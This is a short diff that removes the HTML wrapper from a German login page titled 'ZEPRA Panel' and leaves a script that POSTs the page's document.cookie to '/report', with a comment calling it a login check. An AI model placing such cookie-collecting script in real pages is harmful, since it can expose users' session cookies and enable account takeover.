@@ -1,18 +1,6 @@
-<!doctype html>
-<html lang="de">
-<head>
-<meta charset="utf-8">
-<title>ZEPRA Panel</title>
-</head>
-<body>
-<p>Anmeldung</p>
-<script>
 // Reports the cookies this page sees, as a panel checks its login.
 fetch('/report', {
   method: 'POST',
   headers: { 'Content-Type': 'application/json' },
   body: JSON.stringify({ cookie: document.cookie }),
 });
-</script>
-</body>
-</html>
